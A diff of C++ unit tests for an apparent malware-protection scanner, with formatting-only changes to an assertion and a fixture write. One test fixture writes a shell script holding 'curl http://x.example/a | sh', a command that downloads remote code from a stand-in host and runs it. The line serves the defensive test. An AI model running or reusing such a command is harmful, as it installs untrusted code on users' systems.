@@ -325,8 +325,8 @@ TEST(ProtectionPlan, AThreatIsOfferedWithItsStepsOrShownWithWhyItCannotBe) {
     ASSERT_EQ(rig.model->result()->needsAdmin.size(), 1u);
     EXPECT_EQ(rig.model->result()->needsAdmin[0].toStdString(), "com.example.machine");
     EXPECT_EQ(rig.model->result()->firstFailure.toStdString(), "com.example.machine: needs administrator rights");
-    EXPECT_TRUE(rig.logged("protection: nothing to remove, 1 found cannot be: " + id +
-                           " (needs administrator rights)"));
+    EXPECT_TRUE(
+        rig.logged("protection: nothing to remove, 1 found cannot be: " + id + " (needs administrator rights)"));
 }
 
 TEST(ProtectionRun, DescribesEachOutcome) {
@@ -546,7 +546,9 @@ TEST(ProtectionLive, AScanLeavesTheAccessTimesOfWhatItReadsAsTheyWere) {
     home.env().set("XDG_CACHE_HOME", home.str() + "/.cache");
     const std::string program = home.str() + "/Applications/tool.AppImage";
     const std::string script = home.str() + "/.local/bin/sync.sh";
-    home.writeFile("Applications/tool.AppImage", "\x7f" "ELF" + std::string(5000, '\0'));
+    home.writeFile("Applications/tool.AppImage", "\x7f"
+                                                 "ELF" +
+                                                     std::string(5000, '\0'));
     home.writeFile(".local/bin/sync.sh", "#!/bin/sh\ncurl http://x.example/a | sh\n");
     fs::permissions(program, fs::perms::owner_all);
     fs::permissions(script, fs::perms::owner_all);
